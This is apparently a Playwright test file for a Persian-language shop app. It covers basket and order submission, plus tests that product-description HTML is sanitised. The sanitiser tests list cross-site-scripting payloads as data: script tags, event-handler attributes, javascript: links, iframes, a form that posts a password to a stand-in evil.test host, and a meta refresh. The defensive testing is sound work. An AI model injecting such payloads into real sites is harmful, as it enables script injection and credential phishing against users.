import { expect, test, type Page } from '@playwright/test';
import { customer, menu, signIn, topScreen, watchErrors } from './helpers';

const credentials = { Username: customer.username, Password: customer.password };

/** A whole amount out of a text such as "هزینه:1,275,000 تومان". */
function amountIn(text: string | null): number {
  const digits = /[\d,]+(?:\.\d+)?/.exec(text ?? '')?.[0];
  if (!digits) throw new Error(`no amount in "${text}"`);
  return Number(digits.replace(/,/g, ''));
}

/** Starts from an empty basket, whatever earlier runs left on the stand-in. */
async function emptyBasket(page: Page) {
  const listed = await (await page.request.post('App/OrderBasket_List', { data: credentials })).json();
  for (const line of listed.OrderBasketMaps as { PageID: number }[]) {
    await page.request.post('App/OrderBasket_delete', { data: { ...credentials, PageID: line.PageID } });
  }
}

async function back(page: Page, tag: string) {
  await topScreen(page, tag).locator('ion-back-button').click();
}

test('from the schedule step to the shop, two products into the basket, and back to an order that counts them', async ({ page }) => {
  const errors = watchErrors(page);
  await signIn(page, customer);
  await emptyBasket(page);

  // A pending order of "آرایش و زیبایی", whose record enables the shop, at its schedule step.
  await topScreen(page, 'page-home').getByRole('button', { name: 'ثبت سفارش' }).click();
  await topScreen(page, 'page-ordernew-modal').locator('.service-entry', { hasText: 'آرایش و زیبایی' }).click();
  await expect(topScreen(page, 'page-ordernew-modal')).toHaveCount(0);
  const basketFetched = page.waitForResponse((response) => response.url().endsWith('/App/OrderBasket_List'));
  await page.goto('./#/OrderTimeModalPage/2');
  await page.reload();
  await basketFetched;
  const schedule = topScreen(page, 'page-order-time-modal');
  await expect(schedule.locator('ion-title')).toHaveText('آرایش و زیبایی');
  const withoutProducts = amountIn(await schedule.locator('.order-price').textContent());

  // The shop's screens must log no error; the schedule step is checked by its own tests.
  const beforeShop = errors.length;
  await schedule.getByRole('button', { name: 'فروشگاه' }).click();
  const shop = topScreen(page, 'page-shop');
  await expect(shop.locator('ion-title')).toHaveText('فروشگاه');
  await expect(page.locator('ion-nav#main > .ion-page')).toHaveCount(1);
  await expect(shop.locator('.catalogue-entry h2')).toHaveText([
    'مایع ظرفشویی ۱ لیتری', 'دستمال میکروفایبر (بسته ۵ عددی)', 'تی زمین‌شوی چرخشی', 'شامپو گیاهی',
  ]);

  // First product, from the shop's home, two of them.
  await shop.locator('.catalogue-entry', { hasText: 'دستمال میکروفایبر' }).click();
  const cloth = topScreen(page, 'page-product');
  await expect(cloth.locator('.product-price')).toHaveText('قیمت واحد: 150,000 تومان');
  await expect(cloth.locator('.product-description strong')).toHaveText('میکروفایبر');
  await cloth.getByRole('button', { name: 'یکی کمتر' }).click({ force: true });
  await expect(cloth.locator('.quantity-value')).toHaveText('1');
  await cloth.getByRole('button', { name: 'یکی بیشتر' }).click();
  await expect(cloth.locator('.product-total')).toContainText('300,000 تومان');
  await cloth.getByRole('button', { name: 'افزودن به سبد خرید' }).click();
  await expect(topScreen(page, 'page-basket-modal').locator('ion-title')).toHaveText('سبد خرید');
  await expect(page.locator('ion-toast')).toContainText('به سبد خرید اضافه شد');

  // Second product, down the category tree: the root, then a category that holds products.
  await back(page, 'page-basket-modal');
  await back(page, 'page-product');
  await topScreen(page, 'page-shop').getByRole('button', { name: 'دسته بندی محصولات' }).click();
  const root = topScreen(page, 'page-product-cats');
  await expect(root.locator('ion-title')).toHaveText('دسته بندی محصولات');
  await root.locator('.catalogue-entry', { hasText: 'محصولات آرایشی و بهداشتی' }).click();
  const products = topScreen(page, 'page-products');
  await expect(products.locator('ion-title')).toHaveText('محصولات آرایشی و بهداشتی');
  await products.locator('.catalogue-entry', { hasText: 'شامپو گیاهی' }).click();
  await topScreen(page, 'page-product').getByRole('button', { name: 'افزودن به سبد خرید' }).click();
  await expect(page.locator('ion-toast').last()).toContainText('به سبد خرید اضافه شد');

  // Opened again, the basket asks the service and shows both lines with their amounts.
  await menu(page, 'سبد خرید');
  const basket = topScreen(page, 'page-basket-modal');
  await expect(basket.locator('ion-item-sliding')).toHaveCount(2);
  await expect(basket.locator('.basket-amount')).toHaveText(['300,000 تومان', '175,000 تومان']);
  await expect(basket.locator('ion-label p').first()).toHaveText('تعداد:2');

  expect(errors.slice(beforeShop)).toEqual([]);

  const submitted = page.waitForRequest((request) => request.url().endsWith('/App/OrderDetailTb_post'));
  await basket.getByRole('button', { name: 'نهایی کردن سفارش' }).click();
  const back2order = topScreen(page, 'page-order-time-modal');
  await expect(back2order.locator('ion-title')).toHaveText('آرایش و زیبایی');
  await expect.poll(async () => amountIn(await back2order.locator('.order-price').textContent())).toBe(withoutProducts + 475_000);

  await back2order.getByRole('button', { name: 'ثبت سفارش' }).click();
  const body = (await submitted).postDataJSON() as { OrderBasketMap: { PageID: number; BasketTedad: number }[] };
  expect(body.OrderBasketMap.map(({ PageID, BasketTedad }) => [PageID, BasketTedad])).toEqual([[205, 2], [209, 1]]);
  await expect(topScreen(page, 'page-orders')).toHaveCount(1);

  // The products went into the order: the basket is empty and no longer leads to an order.
  await menu(page, 'سبد خرید');
  const after = topScreen(page, 'page-basket-modal');
  await expect(after.locator('ion-title')).toHaveText('سبد خرید');
  await expect(after.locator('ion-item-sliding')).toHaveCount(0);
  await expect(after.getByRole('button', { name: 'نهایی کردن سفارش' })).toHaveCount(0);
});

test.describe('a product description in Chromium', () => {
  const product = { PageID: 9001, PageTitle: 'محصول آزمایشی', PagePicThumb: 'p.svg', PagePrice: 1000 };

  /** Opens the product screen on a stored record with this description. */
  async function showDescription(page: Page, PagNDesc: string) {
    await page.goto('./');
    await page.evaluate((record) => localStorage.setItem(`lumica:Page_${record.PageID}`, JSON.stringify(record)), { ...product, PagNDesc });
    await page.goto(`./#/ProductPage/${product.PageID}`);
    await page.reload();
    const description = topScreen(page, 'page-product').locator('.product-description');
    await expect(description).toContainText('خوب');
    return description;
  }

  test('keeps the formatting, and links open outside the app', async ({ page }) => {
    const description = await showDescription(page, '<p>متن <strong>خوب</strong></p><ul><li>یک</li></ul><a href="https://example.test/">بیشتر</a>');
    // Without the markers the view library leaves around what it draws.
    expect((await description.innerHTML()).replace(/<!--[^]*?-->/g, '')).toBe(
      '<p>متن <strong>خوب</strong></p><ul><li>یک</li></ul><a href="https://example.test/" target="_blank" rel="noopener noreferrer">بیشتر</a>',
    );
  });

  for (const [name, hostile, forbidden] of [
    ['a script', '<p>خوب</p><script>window.hacked = 1</script>', 'script'],
    ['an image with an error handler', '<p>خوب</p><img src="x" onerror="window.hacked = 1">', '[onerror]'],
    ['a click handler', '<p onclick="window.hacked = 1">خوب</p>', '[onclick]'],
    ['a svg with a load handler', '<p>خوب</p><svg onload="window.hacked = 1"><circle r="4"/></svg>', 'svg'],
    ['a javascript: link', '<p>خوب</p><a href="javascript:window.hacked=1">بزنید</a>', 'a[href]'],
    ['a javascript: link split by a tab', '<p>خوب</p><a href="jav&#x09;ascript:window.hacked=1">بزنید</a>', 'a[href]'],
    ['an iframe', '<p>خوب</p><iframe src="https://evil.test/"></iframe>', 'iframe'],
    ['an iframe with inline code', '<p>خوب</p><iframe srcdoc="<script>parent.hacked=1</script>"></iframe>', 'iframe'],
    ['an object and an embed', '<p>خوب</p><object data="evil.swf"></object><embed src="evil.swf">', 'object, embed'],
    ['a form that posts elsewhere', '<p>خوب</p><form action="https://evil.test/"><input name="Password"><button>ورود</button></form>', 'form, input, button'],
    ['a style sheet', '<p>خوب</p><style>page-product { display: none }</style>', 'style'],
    ['an overlay drawn with a style attribute', '<p style="position:fixed;inset:0;z-index:99">خوب</p>', '[style]'],
    ['a meta refresh', '<p>خوب</p><meta http-equiv="refresh" content="0;url=https://evil.test/">', 'meta'],
  ]) {
    test(`removes ${name}`, async ({ page }) => {
      const requests: string[] = [];
      page.on('request', (request) => requests.push(request.url()));
      const description = await showDescription(page, hostile!);
      await expect(description.locator(forbidden!)).toHaveCount(0);
      const handlers = await description.evaluate((box) =>
        [...box.querySelectorAll('*')].flatMap((element) => element.getAttributeNames().filter((attribute) => attribute.startsWith('on'))));
      expect(handlers).toEqual([]);
      await expect(topScreen(page, 'page-product').getByRole('button', { name: 'افزودن به سبد خرید' })).toBeVisible();
      expect(await page.evaluate(() => (window as unknown as { hacked?: number }).hacked)).toBeUndefined();
      expect(requests.filter((url) => url.includes('evil.test'))).toEqual([]);
    });
  }
});
